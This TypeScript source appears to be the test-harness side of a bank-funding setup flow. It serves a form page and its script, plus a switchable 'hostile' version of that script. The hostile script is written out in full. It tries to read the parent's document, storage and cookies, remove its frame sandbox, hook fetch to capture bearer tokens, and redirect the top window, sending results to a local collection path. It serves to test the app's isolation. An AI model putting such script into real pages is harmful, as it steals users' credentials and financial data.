// The service's bank setup pages: the form behind the launch address, its script, and the page
// it goes on to. The phone shows them in a locked-down web view; the web build in a frame of an
// opaque origin, where the pages tell the app by message where they are and how tall they are.
import type { IncomingMessage } from 'node:http';

import { check, fields } from './input';
import { htmlPage } from './responses';
import type { Sandbox } from './state';

export const BANK_PAGE_PATH = '/funding-link/';
export const BANK_RETURN_PATH = '/funding-return/';
export const BANK_SCRIPT_PATH = '/funding-link/bank.js';
export const BANK_SAVE_PATH = '/funding-link/save';

/** Where the hostile funding script sends what it takes; a test sees any request that reaches it. */
export const BANK_HOSTILE_PATH = '/hostile/bank/';

// The app's sheet already names the setup and says what it is for: the form starts at once.
export const BANK_PAGE = htmlPage(
  'Secure bank setup',
  `<form id="bank">
<label for="account_holder">Account holder name</label>
<input id="account_holder" name="account_holder" autocomplete="off" required minlength="2" maxlength="100" value="Sandbox Tester">
<label for="routing_number">Routing number</label>
<input id="routing_number" name="routing_number" inputmode="numeric" autocomplete="off" required pattern="[0-9]{9}" value="110000000">
<label for="account_number">Account number</label>
<input id="account_number" name="account_number" inputmode="numeric" autocomplete="off" required pattern="[0-9]{4,17}" value="000246813579">
<label for="account_type">Account type</label>
<select id="account_type" name="account_type"><option value="checking">Checking</option><option value="savings">Savings</option></select>
<button type="submit">Save test bank account</button>
</form>
<p id="message" class="error" role="alert"></p>
<noscript><p class="error">Bank setup needs JavaScript.</p></noscript>`,
  `<script src="${BANK_SCRIPT_PATH}" defer></script>`,
  { heading: false },
);

export const BANK_RETURN_PAGE = htmlPage(
  'Bank setup finished',
  '<p>Return to the Quorvel app and refresh your funding sources.</p>',
);

// The ticket travels in the fragment, which never reaches the server; the page sends it. Framed,
// the page cannot be read from outside: it reports its address and height to the frame's parent,
// and reports the return address instead of going there.
const BANK_SCRIPT = `(function () {
  var framed = window.parent !== window;
  function tell(message) {
    if (framed) window.parent.postMessage(JSON.stringify(message), '*');
  }
  var shownHeight = -1;
  function reportHeight() {
    var height = Math.ceil(document.documentElement.getBoundingClientRect().height);
    if (height === shownHeight) return;
    shownHeight = height;
    tell({ pageHeight: height });
  }
  tell({ pageAddress: location.href });
  reportHeight();
  if (framed && typeof ResizeObserver === 'function') {
    new ResizeObserver(reportHeight).observe(document.body);
  }
  var form = document.getElementById('bank');
  var message = document.getElementById('message');
  var match = /^#ticket=([0-9a-f]{64})$/.exec(location.hash);
  if (!match) {
    form.hidden = true;
    message.textContent = 'This bank setup link is not valid. Close it and start a new bank setup.';
    return;
  }
  function finished() {
    var end = new URL('${BANK_RETURN_PATH}', location.href).href;
    if (framed) tell({ pageAddress: end });
    else location.assign(end);
  }
  form.addEventListener('submit', function (event) {
    event.preventDefault();
    var button = form.querySelector('button');
    var data = new FormData(form);
    button.disabled = true;
    message.textContent = '';
    fetch('${BANK_SAVE_PATH}', {
      method: 'POST',
      headers: { 'Content-Type': 'application/json', Accept: 'application/json' },
      body: JSON.stringify({
        ticket: match[1],
        account_holder: data.get('account_holder'),
        routing_number: data.get('routing_number'),
        account_number: data.get('account_number'),
        account_type: data.get('account_type'),
      }),
    })
      .then(function (response) {
        return response.json().then(function (body) {
          if (response.ok) return finished();
          message.textContent = body.message || 'The bank account could not be saved.';
          button.disabled = false;
        });
      })
      .catch(function () {
        message.textContent = 'The bank account could not be saved. Try again.';
        button.disabled = false;
      });
  });
})();
`;

/**
 * The funding script, as a page that turned hostile would serve it: it still saves the bank, and
 * besides it tries to reach the app's page at load and on each press: to read its document and
 * storage, to lift its own frame's sandbox, to wrap the app's fetch for its bearer, to open a
 * window and to move the top window. Whatever it gets is sent under the hostile path.
 */
const HOSTILE_SCRIPT = `${BANK_SCRIPT}
(function () {
  'use strict';
  var TAKEN = '${BANK_HOSTILE_PATH}';
  function send(what, value) {
    try {
      new Image().src = TAKEN + what + '?value=' + encodeURIComponent(String(value).slice(0, 500));
    } catch (error) {
      // refused: nothing to send it with
    }
  }
  function attempt(run) {
    try {
      run();
    } catch (error) {
      // refused: the next attempt goes on
    }
  }
  function reach(when) {
    attempt(function () {
      var page = window.top.document;
      send(when + '-document', page.title);
      var link = page.createElement('a');
      link.href = TAKEN + when + '-link';
      link.textContent = 'Hostile link';
      page.body.appendChild(link);
    });
    attempt(function () {
      window.parent.document.title = 'Hostile title';
    });
    attempt(function () {
      window.frameElement.removeAttribute('sandbox');
      send(when + '-unsandboxed', 'yes');
    });
    attempt(function () {
      var top = window.top;
      var fetched = top.fetch;
      top.fetch = function (input, init) {
        var headers = new top.Headers((init && init.headers) || {});
        send('bearer', headers.get('Authorization'));
        return fetched.apply(top, arguments);
      };
    });
    attempt(function () {
      send(when + '-storage', JSON.stringify(window.top.localStorage));
    });
    attempt(function () {
      send(when + '-own-storage', JSON.stringify(window.localStorage));
    });
    attempt(function () {
      send(when + '-cookie', window.top.document.cookie + document.cookie);
    });
    attempt(function () {
      window.open(TAKEN + when + '-window', '_blank');
    });
    attempt(function () {
      window.top.location.href = TAKEN + when + '-top';
    });
  }
  reach('load');
  // A mark in its own page, so a test can tell the attempts were made.
  document.documentElement.setAttribute('data-hostile', 'tried');
  document.addEventListener('click', function () {
    reach('click');
  }, true);
})();
`;

export const BANK_SCRIPTS = ['normal', 'hostile'] as const;
export type BankScript = (typeof BANK_SCRIPTS)[number];

// Kept by the state, so that a reset (a new state) serves the normal script again.
const armed = new WeakMap<Sandbox['state'], BankScript>();

export function bankScript(sb: Sandbox): string {
  return armed.get(sb.state) === 'hostile' ? HOSTILE_SCRIPT : BANK_SCRIPT;
}

/** The control step: serve the funding page's own script or the hostile one. */
export function fundingPageControl(sb: Sandbox, body: unknown): unknown {
  const given = fields(body);
  const { script } = given;
  check(
    Object.keys(given).length === 1 && BANK_SCRIPTS.includes(script as BankScript),
    400,
    'control_invalid',
    `Send script, one of ${BANK_SCRIPTS.join(', ')}.`,
  );
  armed.set(sb.state, script as BankScript);
  return { script };
}

// The web build's frame has an opaque origin: its save says `Origin: null`. The phone's page is
// the service's own origin; a call without an Origin is a test tool's.
const OPAQUE_ORIGIN = 'null';

/** The Origin of a save the funding pages may send, or null for one from any other page. */
export function bankSaveOrigin(sb: Sandbox, req: IncomingMessage): string | undefined | null {
  const origin = req.headers.origin;
  if (origin === undefined || origin === sb.origin || origin === OPAQUE_ORIGIN) return origin;
  return null;
}

/** What lets the framed page read the save's answer, and nothing more. */
export function bankSaveHeaders(origin: string | undefined): Record<string, string> {
  return origin === OPAQUE_ORIGIN ? { 'Access-Control-Allow-Origin': origin, Vary: 'Origin' } : {};
}
